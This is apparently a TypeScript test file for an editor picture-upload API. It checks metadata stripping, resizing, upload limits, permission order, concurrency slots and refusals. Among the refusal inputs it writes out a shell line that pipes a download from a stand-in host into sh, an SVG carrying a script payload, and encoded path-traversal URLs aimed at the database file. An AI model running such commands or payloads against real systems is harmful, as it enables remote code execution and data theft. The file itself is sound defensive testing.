/*
 * Uploads pictures to a test server and checks what is answered, what lands in the upload folder
 * and what is served back. Most pictures are made on the spot with sharp, so their size,
 * orientation and metadata are known beforehand. Most uploads are injected, while real HTTP
 * requests are used where the timing or the missing length of the body matters. Refusals run on a
 * second server and compare its files, and mostly its database, before and after. The photo is
 * made once, before the tests, and the tables therefore reach it through functions that run later.
 */
import { createHash } from 'node:crypto';
import fs from 'node:fs';
import path from 'node:path';
import sharp from 'sharp';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { Editors } from '../src/editor/role.ts';
import { readDatabase, signUp, startTestServer, type TestServer } from './helpers.ts';

/**
 * Plain text inside the EXIF block, so a search of the raw bytes finds it without parsing any
 * metadata.
 */
const GPS_MARK = 'TUVO-GPS-MARK';

/** A phone photo: noise (so it does not shrink to nothing), GPS tags, and turned by EXIF orientation. */
function phonePhoto(width = 800, height = 600): Promise<Buffer> {
  return sharp({
    create: {
      width,
      height,
      channels: 3,
      background: '#000',
      noise: { type: 'gaussian', mean: 128, sigma: 40 },
    },
  })
    .jpeg({ quality: 90 })
    .withMetadata({ orientation: 6 })
    .withExif({
      IFD3: {
        GPSLatitudeRef: 'N',
        GPSLatitude: '12/1 58/1 12/1',
        GPSLongitudeRef: 'E',
        GPSLongitude: '77/1 35/1 40/1',
        GPSMapDatum: GPS_MARK,
      },
    })
    .toBuffer();
}

/**
 * One flat colour compresses to very little, so even large dimensions stay far below the byte
 * limit and only the size in pixels is put to the test.
 */
function plain(format: 'png' | 'webp', width: number, height: number): Promise<Buffer> {
  const canvas = sharp({ create: { width, height, channels: 3, background: '#2a6' } });
  return (format === 'png' ? canvas.png() : canvas.webp()).toBuffer();
}

/** Every file under a folder, as paths relative to it. */
function files(dir: string): string[] {
  if (!fs.existsSync(dir)) return [];
  return fs
    .readdirSync(dir, { recursive: true, withFileTypes: true })
    .filter((entry) => entry.isFile())
    .map((entry) => path.relative(dir, path.join(entry.parentPath, entry.name)));
}

describe('pictures', () => {
  let server: TestServer;
  let editor: { cookie: string };
  let student: { cookie: string };
  let photo: Buffer;

  // The default cookie is evaluated at each call, not when the function is defined, so it finds
  // the editor that beforeAll signs in later.
  const upload = (
    body: Buffer | string,
    type = 'application/octet-stream',
    cookie = editor.cookie,
  ) =>
    server.app.inject({
      method: 'POST',
      url: '/api/editor/media',
      payload: body,
      headers: { 'content-type': type, cookie, origin: server.url },
    });

  beforeAll(async () => {
    server = await startTestServer();
    editor = await signUp(server.app, 'editor@campus.test');
    new Editors(server.app.tuvo.db).grant('editor@campus.test');
    student = await signUp(server.app, 'student@campus.test');
    photo = await phonePhoto();
  });
  afterAll(() => server.close());

  const uploads = () => files(server.config.uploadDir);

  it('stores a phone photo upright, re-encoded, without its GPS position, under its hash', async () => {
    // Checks the sample first: if the photo carried no orientation or marker, the later checks
    // that they are gone would prove nothing.
    const original = await sharp(photo).metadata();
    expect([original.orientation, photo.includes(GPS_MARK)]).toEqual([6, true]);

    const res = await upload(photo, 'image/jpeg');
    expect(res.statusCode, res.body).toBe(201);
    const answer = res.json();
    expect(answer).toEqual({
      url: expect.stringMatching(/^\/media\/e\/[0-9a-f]{64}\.webp$/),
      cardUrl: answer.url.replace('.webp', '-card.webp'),
      width: 600,
      height: 800,
    });

    // The file name is the 64-digit hash plus a suffix, and both sizes share that hash. In the
    // sorted list the card comes first, because "-" sorts before ".".
    const name = answer.url.slice('/media/e/'.length);
    // Both files in place, no temporary one left behind.
    expect(
      uploads()
        .filter((f) => f.includes(name.slice(0, 64)))
        .sort(),
    ).toEqual([`e/${name.replace('.webp', '-card.webp')}`, `e/${name}`]);
    expect(uploads().filter((f) => !f.startsWith('e/'))).toEqual([]);

    const served = await server.app.inject({ method: 'GET', url: answer.url });
    expect(served.statusCode).toBe(200);
    expect(served.headers['content-type']).toBe('image/webp');
    expect(served.headers['cache-control']).toBe('public, max-age=31536000, immutable');
    const bytes = served.rawPayload;
    // The hash is taken over the bytes that are served, not over the upload. The name thus changes
    // whenever the content does, which is what makes the one-year immutable caching above
    // workable.
    expect(`/media/e/${createHash('sha256').update(bytes).digest('hex')}.webp`).toBe(answer.url);
    expect(bytes.includes(GPS_MARK)).toBe(false);
    const meta = await sharp(bytes).metadata();
    expect(meta).toMatchObject({ format: 'webp', width: 600, height: 800 });
    expect([meta.exif, meta.xmp, meta.icc, meta.iptc, meta.orientation]).toEqual([
      undefined,
      undefined,
      undefined,
      undefined,
      undefined,
    ]);

    const card = await server.app.inject({ method: 'GET', url: answer.cardUrl });
    expect(card.headers['cache-control']).toBe('public, max-age=31536000, immutable');
    // 600 by 800 already fits the card's bounds, so the card keeps the full size here. The table
    // below shows cards that do shrink.
    expect(await sharp(card.rawPayload).metadata()).toMatchObject({ width: 600, height: 800 });
    expect(card.rawPayload.includes(GPS_MARK)).toBe(false);
  });

  // Width and height shrink by the same factor until both fit. 2400 by 1200 becomes 1600 by 800,
  // and its card 600 by 300. For 500 by 6000 the height decides: 3200 / 6000 of 500 is 266.7,
  // rounded to 267, and 1200 / 6000 gives a card 100 wide. The last row shows that the content
  // counts and not the declared type.
  it.each([
    ['a wide PNG', () => plain('png', 2400, 1200), 'image/png', [1600, 800], [600, 300]],
    [
      'a small WebP, not enlarged',
      () => plain('webp', 300, 200),
      'image/webp',
      [300, 200],
      [300, 200],
    ],
    ['a very tall PNG', () => plain('png', 500, 6000), 'image/png', [267, 3200], [100, 1200]],
    ['a PNG sent as image/jpeg', () => plain('png', 40, 30), 'image/jpeg', [40, 30], [40, 30]],
  ] as const)('takes %s, bounded in size', async (_name, make, type, full, card) => {
    const res = await upload(await make(), type);
    expect(res.statusCode, res.body).toBe(201);
    const { url, cardUrl, width, height } = res.json();
    expect([width, height]).toEqual(full);
    // Opens the files on disk, so the sizes in the answer are checked against what was really
    // written.
    const stored = (name: string) => path.join(server.config.uploadDir, 'e', path.basename(name));
    const fullMeta = await sharp(stored(url)).metadata();
    const cardMeta = await sharp(stored(cardUrl)).metadata();
    expect([fullMeta.format, fullMeta.width, fullMeta.height]).toEqual(['webp', ...full]);
    expect([cardMeta.width, cardMeta.height]).toEqual(card);
  });

  describe('refusals store nothing', () => {
    let fresh: TestServer;
    let freshEditor: { cookie: string };

    beforeAll(async () => {
      fresh = await startTestServer();
      freshEditor = await signUp(fresh.app, 'editor@campus.test');
      new Editors(fresh.app.tuvo.db).grant('editor@campus.test');
    });
    afterAll(() => fresh.close());

    const notAPicture = [400, 'ERROR_INVALID_ARGUMENT', 'Send a JPEG, PNG or WebP picture'];
    // The second entry is a function because this table is built before beforeAll has made the
    // photo. The 9 MB case starts as a real JPEG padded with zeros, so only its length is wrong.
    // The GIF and TIFF are valid pictures, refused for their format. The large PNG has 7200 × 7200
    // = 51,840,000 pixels, yet its single colour keeps the file small, so it meets the pixel limit
    // and not the byte limit.
    const cases: [string, () => Promise<Buffer | string>, string, (string | number)[]][] = [
      [
        'a script named .jpg',
        async () => '#!/bin/sh\ncurl evil.test | sh\n',
        'image/jpeg',
        notAPicture,
      ],
      [
        'an SVG',
        async () =>
          '<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script>alert(1)</script></svg>',
        'image/svg+xml',
        notAPicture,
      ],
      [
        'a 9 MB file',
        async () => Buffer.concat([photo, Buffer.alloc(9 * 1024 * 1024 - photo.length)]),
        'image/jpeg',
        [413, 'ERROR_INVALID_ARGUMENT', 'Send a picture of at most 8 MB'],
      ],
      [
        'a truncated JPEG',
        async () => photo.subarray(0, Math.floor(photo.length * 0.6)),
        'image/jpeg',
        notAPicture,
      ],
      [
        'JPEG magic bytes and nothing else',
        async () => Buffer.from([0xff, 0xd8, 0xff, 0xe0, 0, 0]),
        'image/jpeg',
        notAPicture,
      ],
      [
        'a GIF',
        () =>
          sharp({ create: { width: 4, height: 4, channels: 3, background: '#000' } })
            .gif()
            .toBuffer(),
        'image/gif',
        notAPicture,
      ],
      [
        'a TIFF',
        () =>
          sharp({ create: { width: 4, height: 4, channels: 3, background: '#000' } })
            .tiff()
            .toBuffer(),
        'image/tiff',
        notAPicture,
      ],
      ['an empty body', async () => Buffer.alloc(0), 'image/png', notAPicture],
      ['JSON', async () => '{"url":"/media/e/x.webp"}', 'application/json', notAPicture],
      [
        'a form upload around a JPEG',
        async () =>
          Buffer.concat([
            Buffer.from('--b\r\nContent-Type: image/jpeg\r\n\r\n'),
            photo,
            Buffer.from('\r\n--b--\r\n'),
          ]),
        'multipart/form-data; boundary=b',
        notAPicture,
      ],
      [
        'a PNG that unpacks to 52 megapixels',
        () =>
          sharp({ create: { width: 7200, height: 7200, channels: 3, background: '#fff' } })
            .png({ compressionLevel: 9 })
            .toBuffer(),
        'image/png',
        [400, 'ERROR_INVALID_ARGUMENT', 'Send a picture of at most 50 megapixels'],
      ],
    ];

    it.each(cases)('%s', async (_name, make, type, [status, code, message]) => {
      const before = readDatabase(fresh.app);
      // Compared with a second listing after the request, so a temporary file left behind by a
      // refused picture would show as well.
      const storedBefore = files(fresh.config.uploadDir);
      const res = await fresh.app.inject({
        method: 'POST',
        url: '/api/editor/media',
        payload: await make(),
        headers: { 'content-type': type, cookie: freshEditor.cookie, origin: fresh.url },
      });
      expect([res.statusCode, res.json().error.code, res.json().error.message]).toEqual([
        status,
        code,
        message,
      ]);
      expect(files(fresh.config.uploadDir)).toEqual(storedBefore);
      expect(readDatabase(fresh.app)).toEqual(before);
    });

    it('a body over 8 MB that never says its length', async () => {
      // Exactly 1 MiB, starting with a real JPEG. The padding needs a photo no larger than that,
      // since Buffer.alloc throws on a negative size.
      const chunk = Buffer.concat([photo, Buffer.alloc(1024 * 1024 - photo.length)]);
      const storedBefore = files(fresh.config.uploadDir);
      let sent = 0;
      // A stream has no known length, so the request goes out without Content-Length and the
      // server has to count while it reads. Nine chunks are sent, 9 MiB in all, and the tenth pull
      // closes the stream.
      const body = new ReadableStream({
        pull(controller) {
          if (sent++ < 9) controller.enqueue(chunk);
          else controller.close();
        },
      });
      // A real request is needed for a streamed body, and Node's fetch accepts a stream only with
      // duplex set to "half".
      const res = await fetch(`${fresh.url}/api/editor/media`, {
        method: 'POST',
        body,
        duplex: 'half',
        headers: { 'content-type': 'image/jpeg', cookie: freshEditor.cookie, origin: fresh.url },
      } as RequestInit);
      expect([res.status, (await res.json()).error.message]).toEqual([
        413,
        'Send a picture of at most 8 MB',
      ]);
      expect(files(fresh.config.uploadDir)).toEqual(storedBefore);
    });
  });

  it.each([
    ['a student', () => student.cookie, 403, 'ERROR_PERMISSION_DENIED'],
    ['a signed-out visitor', () => '', 401, 'ERROR_NOT_SIGNED_IN'],
  ])(
    'refuses %s before reading the picture, even one over 8 MB',
    async (_name, cookie, status, code) => {
      const before = uploads();
      // The second body is over the limit, yet the answer must still be 401 or 403 and not 413.
      // This shows that the account is checked before the size.
      for (const body of [photo, Buffer.alloc(9 * 1024 * 1024)]) {
        const res = await upload(body, 'image/jpeg', cookie());
        expect([res.statusCode, res.json().error.code]).toEqual([status, code]);
      }
      expect(uploads()).toEqual(before);
    },
  );

  it('counts uploads from their first byte, refusing more than four at once, and frees each slot', async () => {
    // Four uploads whose bodies are still on their way hold their slots.
    const finishers: (() => void)[] = [];
    const aborts: AbortController[] = [];
    // Each body sends 1000 bytes and then waits in its second pull until its finisher is called.
    // "part" only moves on after that wait, and the stream does not pull again while a pull is
    // pending. The rejection handler turns an aborted fetch into a value, so waiting for all four
    // does not throw.
    const held = Array.from({ length: 4 }, () => {
      let part = 0;
      const body = new ReadableStream<Uint8Array>({
        async pull(controller) {
          if (part === 0) controller.enqueue(photo.subarray(0, 1000));
          else if (part === 1) {
            await new Promise<void>((resolve) => finishers.push(resolve));
            controller.enqueue(photo.subarray(1000));
          } else controller.close();
          part++;
        },
      });
      const abort = new AbortController();
      aborts.push(abort);
      return fetch(`${server.url}/api/editor/media`, {
        method: 'POST',
        body,
        duplex: 'half',
        signal: abort.signal,
        headers: { 'content-type': 'image/jpeg', cookie: editor.cookie, origin: server.url },
      } as RequestInit).then(
        (res) => res.status,
        () => 'aborted',
      );
    });
    // A finisher appears once the stream is asked for its second piece, so four of them mean that
    // each first piece has been taken. The short pause after it gives the server time to receive
    // them.
    while (finishers.length < 4) await new Promise((resolve) => setTimeout(resolve, 10));
    await new Promise((resolve) => setTimeout(resolve, 50));

    // This upload is complete and valid, so only the four unfinished ones can be the reason for
    // the 429.
    const fifth = await upload(photo, 'image/jpeg');
    expect([fifth.statusCode, fifth.json().error.code]).toEqual([429, 'ERROR_TOO_MANY_REQUESTS']);

    // Two finish, two give up halfway: all four slots come free.
    finishers[0]!();
    finishers[1]!();
    aborts[2]!.abort();
    aborts[3]!.abort();
    expect(await Promise.all(held)).toEqual([201, 201, 'aborted', 'aborted']);
    // An abort is known to the client at once, but the server needs a moment to notice the closed
    // connection and free the slot.
    await new Promise((resolve) => setTimeout(resolve, 50));
    // Four at the same time need all four slots. One slot still held by a finished or aborted
    // upload would turn one of these answers into a 429.
    const again = await Promise.all(Array.from({ length: 4 }, () => upload(photo, 'image/jpeg')));
    expect(again.map((r) => r.statusCode)).toEqual([201, 201, 201, 201]);
  });

  // The addresses try to climb out of the folder with plain and encoded dots, slashes and
  // backslashes. The others name a picture that was not stored, or the folder itself.
  it.each([
    '/media/e/..%2f..%2ftuvo.sqlite',
    '/media/e/../../tuvo.sqlite',
    '/media/e/../../../media/e/../tuvo.sqlite',
    '/media/e/%2e%2e%2f%2e%2e%2ftuvo.sqlite',
    '/media/e/..%5c..%5ctuvo.sqlite',
    `/media/e/${'0'.repeat(64)}.webp`,
    '/media/e/tmp',
    '/media/e/',
  ])('answers %s with 404 and nothing of the data folder', async (url) => {
    const res = await server.app.inject({ method: 'GET', url });
    expect([res.statusCode, res.json().error.code]).toEqual([404, 'ERROR_NOT_FOUND']);
    // An SQLite database file begins with the text "SQLite format 3", so finding that word would
    // mean the database itself had been served.
    expect(res.body).not.toContain('SQLite');
  });
});
